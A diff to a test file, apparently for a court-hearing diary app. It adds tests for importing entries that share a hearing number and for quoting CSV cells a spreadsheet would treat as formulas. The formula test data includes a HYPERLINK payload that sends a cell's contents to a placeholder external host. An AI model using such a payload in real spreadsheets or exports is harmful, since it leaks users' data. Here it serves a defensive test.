@@ -108,13 +108,39 @@ describe('diary export file', () => {
       ),
     );
     const plan = planImport(device, [note('old')], file);
+    // Both copies of h2 are new: the device holds neither, and a device holding both exports both.
     expect(plan.newEntries.map((e) => e.hearingNumber || e.title)).toEqual([
+      'h2',
       'h2',
       'Other, no number',
     ]);
-    expect(plan.alreadyHere).toBe(3);
-    expect(plan.newNotes.map((n) => n.text)).toEqual(['new']);
-    expect(importPlanSummary(plan)).toBe('2 new hearings, 3 already here, 1 note');
+    expect(plan.alreadyHere).toBe(2);
+    expect(plan.newNotes.map((n) => n.text)).toEqual(['new', 'new']);
+    expect(importPlanSummary(plan)).toBe('3 new hearings, 2 already here, 2 notes');
+  });
+
+  const a = entry('h7', { details: 'Arguments heard' });
+  const b = entry('h7', { details: 'Witness examined' });
+  const aEdited = entry('h7', { details: 'Arguments heard; order reserved' });
+  it.each([
+    ['a device that holds neither', [], [a, b], ['Arguments heard', 'Witness examined'], 0],
+    ['a device that holds one of them', [b], [a, b], ['Arguments heard'], 1],
+    ['a device that edited one of them', [aEdited], [a, b], ['Witness examined'], 1],
+    ['the device that exported them', [a, b, a], [a, b, a], [], 3],
+    [
+      'an emptied device, from its own export',
+      [],
+      [a, b, a],
+      ['Arguments heard', 'Witness examined', 'Arguments heard'],
+      0,
+    ],
+  ])('entries sharing a hearing number, into %s', (_case, device, inFile, added, here) => {
+    const file = parseDiaryFile(buildDiaryFile(inFile, [], new Date(0)));
+    const plan = planImport(device, [], file);
+    expect(plan.newEntries.map((e) => e.details)).toEqual(added);
+    expect(plan.alreadyHere).toBe(here);
+    // Nothing is counted as here that the device does not hold.
+    expect(plan.alreadyHere).toBeLessThanOrEqual(device.length);
   });
 });
 
@@ -148,6 +174,36 @@ describe('spreadsheet export', () => {
     expect(rows[2].slice(1, 4)).toEqual(['2027-01-05', '', '']);
     expect(rows[2][7]).toBe('Yes');
     expect(rows).toHaveLength(3);
+  });
+
+  it('puts a quote before cells a spreadsheet would run as formulas; the diary file keeps them as typed', () => {
+    const typed = [
+      ['=HYPERLINK("http://x.example/?d="&A1,"Open")', "'"],
+      ['+91 98200 00000', "'"],
+      ['-adjourned', "'"],
+      ['@SUM(1+1)', "'"],
+      ['\tCMD', "'"],
+      ['\rCMD', "'"],
+      ['=1+1\nsecond line', "'"],
+      ['Rao v. State = appeal', ''],
+      ['', ''],
+    ];
+    const entries = typed.map(([text], i) =>
+      entry(`h${i}`, {
+        title: text,
+        details: text,
+        caseNumber: text,
+        currentDate: day(2026, 12, 1 + i),
+      }),
+    );
+    const rows = Papa.parse<string[]>(buildDiaryCsv(entries)).data.slice(1);
+    expect(rows.map((row) => [row[0], row[4], row[8]])).toEqual(
+      typed.map(([text, guard]) => [guard + text, guard + text, guard + text]),
+    );
+    const file = parseDiaryFile(buildDiaryFile(entries, [], new Date(0)));
+    expect(file.entries.map((e) => [e.title, e.details, e.caseNumber])).toEqual(
+      typed.map(([text]) => [text, text, text]),
+    );
   });
 });
 
